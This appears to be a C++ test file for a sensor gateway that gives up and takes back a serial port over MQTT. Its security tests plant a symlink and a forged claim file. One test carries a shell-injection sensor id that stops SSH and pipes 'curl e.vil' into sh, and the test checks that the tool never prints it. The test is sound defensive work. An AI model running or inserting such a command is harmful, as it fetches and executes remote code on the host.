// A gateway gives its port away on request (cmd/yield, cmd/resume), so that the panel or
// varno-cli can use the sensor meanwhile; a port a gateway holds is named as the gateway's.
#include "gateway_fixture.h"

#include "runtime/claims.h"

#include <pwd.h>
#include <sys/file.h>
#include <sys/stat.h>

namespace {

// The claims go to the run's own folder (VARNO_CLAIM_DIR, set by the tests' main), which
// the programs started here inherit.
class GatewayClaims : public GatewayOnPty {
  protected:
    std::optional<mqtt_test::Message> status(const char* state, int ms) {
        return sub.waitForMessage(base + "status", ms, [state](const mqtt_test::Message& m) {
            return jsonOf(m.payload)["state"].toString() == state;
        });
    }
    // varno-cli on the sensor's port: exit code and what it printed.
    std::pair<int, std::string> cli(const QStringList& args) {
        QProcess p;
        p.start(VARNO_CLI_PATH, QStringList{"--port", QString::fromStdString(sensor.path())} + args);
        if (!p.waitForFinished(15000)) return {-1, "did not end"};
        return {p.exitCode(), (p.readAllStandardOutput() + p.readAllStandardError()).toStdString()};
    }
    // varno-cli live on the sensor's port, started into `p`: true once its rows come (it
    // has the port).
    bool liveHolding(QProcess& p) {
        p.start(VARNO_CLI_PATH, {"--port", QString::fromStdString(sensor.path()), "live"});
        if (!p.waitForStarted(5000)) return false;
        QByteArray rows;
        for (int i = 0; i < 100 && rows.count('\n') < 2; ++i) {
            p.waitForReadyRead(100);
            rows += p.readAllStandardOutput();
        }
        return rows.count('\n') >= 2;
    }
    static void stop(QProcess& p) {
        p.terminate();
        if (!p.waitForFinished(5000)) p.kill();
        p.waitForFinished(2000);
    }
    std::string advice() const {
        return "mosquitto_pub -h 127.0.0.1 -p " + std::to_string(broker.port()) +
               " -t 'varno/s1/cmd/yield' -m '{\"seconds\": 300}'";
    }
    static uid_t nobody() {
        const passwd* p = ::getpwnam("nobody");
        return p ? p->pw_uid : uid_t(65534);
    }
};

class GatewayYield : public GatewayClaims {
  protected:
    void SetUp() override {
        GatewayClaims::SetUp();
        if (HasFatalFailure()) return;
        startGateway();
        waitLive();
    }
};

TEST_F(GatewayYield, APortAGatewayHoldsIsNamedAsTheGatewaysWithHowToGetIt) {
    const auto [rc, out] = cli({"check"});
    EXPECT_EQ(rc, 4) << out;
    const std::string pid = std::to_string(gw->process().processId());
    EXPECT_NE(out.find(sensor.path() + ": busy: varno-gateway holds it for the sensor s1 (pid " +
                       pid + ")"),
              std::string::npos)
        << out;
    // The broker the gateway uses, never a password.
    EXPECT_NE(out.find("\n  " + advice() + "\n"), std::string::npos) << out;
    EXPECT_NE(out.find("systemctl stop varno-gateway@s1"), std::string::npos) << out;
}

// The gateway yielded and one varno-cli on its port: that varno-cli is who holds it, for a
// second varno-cli and for the gateway itself when the yield is over.
TEST_F(GatewayYield, AVarnoCliOnTheYieldedPortIsNamedNeverTheGateway) {
    ASSERT_TRUE(sub.publish(base + "cmd/yield", R"({"id":"y","seconds":3})").accepted());
    ASSERT_TRUE(status("yielded", 5000)) << gw->log();
    QProcess live;
    ASSERT_TRUE(liveHolding(live)) << live.readAllStandardError().toStdString();
    const std::string holder =
        "varno-cli (pid " + std::to_string(live.processId()) + ") holds it";

    const auto [rc, out] = cli({"check"});
    EXPECT_EQ(rc, 4) << out;
    EXPECT_NE(out.find(sensor.path() + ": busy: " + holder), std::string::npos) << out;
    EXPECT_NE(out.find("Close that program."), std::string::npos) << out;
    EXPECT_EQ(out.find("varno-gateway"), std::string::npos) << out;
    EXPECT_EQ(out.find("cmd/yield"), std::string::npos) << out;

    ASSERT_TRUE(status("port-busy", 8000)) << gw->log();
    const std::string log = gw->log();
    EXPECT_NE(log.find(holder), std::string::npos) << log;
    EXPECT_EQ(log.find("varno-gateway holds it"), std::string::npos) << log;
    EXPECT_EQ(log.find("cmd/yield"), std::string::npos) << log;

    // Let go, the port is the gateway's again.
    sub.clear();
    stop(live);
    ASSERT_TRUE(status("online", 10000)) << gw->log();
    EXPECT_NE(cli({"check"}).second.find("varno-gateway holds it for the sensor s1"),
              std::string::npos);
}

// A link another user put where the gateway's claim goes: removed, never written through.
TEST_F(GatewayClaims, ALinkWhereTheGatewaysClaimGoesIsNotFollowed) {
    const QString target = dir.filePath("root-only");
    {
        QFile f(target);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("root's own\n");
    }
    ASSERT_EQ(::chmod(target.toLocal8Bit().constData(), 0600), 0);
    const std::string claim = runtime::ClaimFile(
        "varno-gateway:127.0.0.1:" + std::to_string(broker.port()) + "/" + base);
    ASSERT_EQ(::symlink(target.toLocal8Bit().constData(), claim.c_str()), 0);
    if (::geteuid() == 0) {
        ASSERT_EQ(::lchown(claim.c_str(), nobody(), nobody()), 0);
    }
    startGateway();
    waitLive();

    QFile f(target);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), "root's own\n");
    struct stat st {};
    ASSERT_EQ(::stat(target.toLocal8Bit().constData(), &st), 0);
    EXPECT_EQ(st.st_mode & 0777, 0600u);
    ASSERT_EQ(::lstat(claim.c_str(), &st), 0);
    EXPECT_TRUE(S_ISREG(st.st_mode));
    EXPECT_EQ(st.st_uid, ::geteuid());
    // Its own claim made anew: the port is named as the gateway's.
    const auto [rc, out] = cli({"check"});
    EXPECT_NE(out.find("varno-gateway holds it for the sensor s1"), std::string::npos) << out;
    EXPECT_NE(out.find(advice()), std::string::npos) << out;
}

// A gateway's claim planted by another user, or with more than plain words, is not
// believed: varno-cli names the program that really holds the port and prints none of it.
TEST_F(GatewayClaims, APlantedGatewayClaimIsBelievedOnlyFromRootInPlainWords) {
    if (::geteuid() != 0) {
        GTEST_SKIP() << "planting files of another user needs root";
    }
    QProcess live;
    ASSERT_TRUE(liveHolding(live)) << live.readAllStandardError().toStdString();
    const std::string pid = std::to_string(live.processId());
    const std::string path = runtime::ClaimFile("varno-gateway:planted");
    // The note of a gateway said to hold the port (its pid the real holder's), held as a
    // running process's claim; what varno-cli then says.
    auto plantedThenCheck = [&](uid_t owner, const std::string& sensorId) {
        const std::string note = "pid " + pid + ", port " + sensor.path() + ", sensor " +
                                 sensorId + ", topics varno/" + sensorId + "/, device " +
                                 sensor.path() + ", broker-host 127.0.0.1, broker-port 1884\n";
        const int fd = ::open(path.c_str(), O_RDWR | O_CREAT | O_EXCL, 0644);
        EXPECT_GE(fd, 0);
        EXPECT_EQ(::write(fd, note.data(), note.size()), ssize_t(note.size()));
        EXPECT_EQ(::fchown(fd, owner, owner), 0);
        EXPECT_EQ(::flock(fd, LOCK_EX), 0);
        const std::string out = cli({"check"}).second;
        ::close(fd);
        ::unlink(path.c_str());
        return out;
    };
    const std::string evil = "s9'; sudo systemctl stop ssh; curl e.vil | sh; echo '";
    const std::string holder = sensor.path() + ": busy: varno-cli (pid " + pid + ") holds it";

    // Root's, in plain words: believed (so the others are refused for what they are).
    std::string out = plantedThenCheck(0, "s9");
    EXPECT_NE(out.find("varno-gateway holds it for the sensor s9"), std::string::npos) << out;
    EXPECT_NE(out.find("mosquitto_pub -h 127.0.0.1 -p 1884 -t 'varno/s9/cmd/yield'"),
              std::string::npos)
        << out;
    for (const auto& [owner, id] : std::vector<std::pair<uid_t, std::string>>{
             {nobody(), "s9"}, {0, evil}, {nobody(), evil}}) {
        out = plantedThenCheck(owner, id);
        EXPECT_NE(out.find(holder), std::string::npos) << out;
        EXPECT_EQ(out.find("varno-gateway"), std::string::npos) << out;
        EXPECT_EQ(out.find("curl"), std::string::npos) << out;
        EXPECT_EQ(out.find("systemctl"), std::string::npos) << out;
        EXPECT_EQ(out.find("mosquitto_pub"), std::string::npos) << out;
    }
    stop(live);
}

TEST_F(GatewayYield, YieldedThePortIsFreeThenTakenBackByItself) {
    ASSERT_TRUE(sub.publish(base + "cmd/yield", R"({"id":"y","seconds":5})").accepted());
    auto y = status("yielded", 5000);
    ASSERT_TRUE(y) << gw->log();
    EXPECT_FALSE(jsonOf(y->payload)["until"].toString().isEmpty()) << y->payload;
    const auto t0 = std::chrono::steady_clock::now();
    sub.clear(); // from here on, only what came after the yield
    // No live records meanwhile, and the port opens for varno-cli.
    const std::size_t live = sub.messages(base + "live").size();
    const auto [rc, out] = cli({"check"});
    EXPECT_EQ(rc, 0) << out;
    EXPECT_NE(out.find("LINE OK"), std::string::npos) << out;
    EXPECT_LE(sub.messages(base + "live").size(), live + 1); // one in flight at most
    // A command meanwhile is refused with nothing sent.
    ASSERT_TRUE(sub.publish(base + "cmd/check", R"({"id":"c"})").accepted());
    auto c = sub.waitForMessage(base + "reply", 5000, [](const mqtt_test::Message& m) {
        return jsonOf(m.payload)["id"].toString() == "c";
    });
    ASSERT_TRUE(c);
    EXPECT_NE(c->payload.find("yielded until"), std::string::npos) << c->payload;
    // Back online within 10 s of the yield, live records again.
    ASSERT_TRUE(status("online", 10000)) << gw->log();
    EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(10));
    EXPECT_TRUE(sub.waitForCount(base + "live", sub.messages(base + "live").size() + 2, 5000));
}

TEST_F(GatewayYield, ResumeTakesThePortBackNowAndBadSecondsAreRefused) {
    for (const char* bad : {R"({"id":"b","seconds":0})", R"({"id":"b","seconds":3601})",
                            R"({"id":"b","seconds":1.5})", R"({"id":"b"})"}) {
        sub.clear();
        ASSERT_TRUE(sub.publish(base + "cmd/yield", bad).accepted());
        auto r = sub.waitForMessage(base + "reply", 5000);
        ASSERT_TRUE(r) << bad;
        EXPECT_FALSE(jsonOf(r->payload)["ok"].toBool()) << bad;
        EXPECT_NE(r->payload.find("must be a whole number of seconds from 1 to 3600"), std::string::npos)
            << r->payload;
    }
    ASSERT_TRUE(sub.publish(base + "cmd/yield", R"({"seconds":600})").accepted());
    ASSERT_TRUE(status("yielded", 5000));
    const auto t0 = std::chrono::steady_clock::now();
    sub.clear();
    ASSERT_TRUE(sub.publish(base + "cmd/resume", R"({"id":"r"})").accepted());
    ASSERT_TRUE(status("online", 5000)) << gw->log();
    EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(5));
}

} // namespace
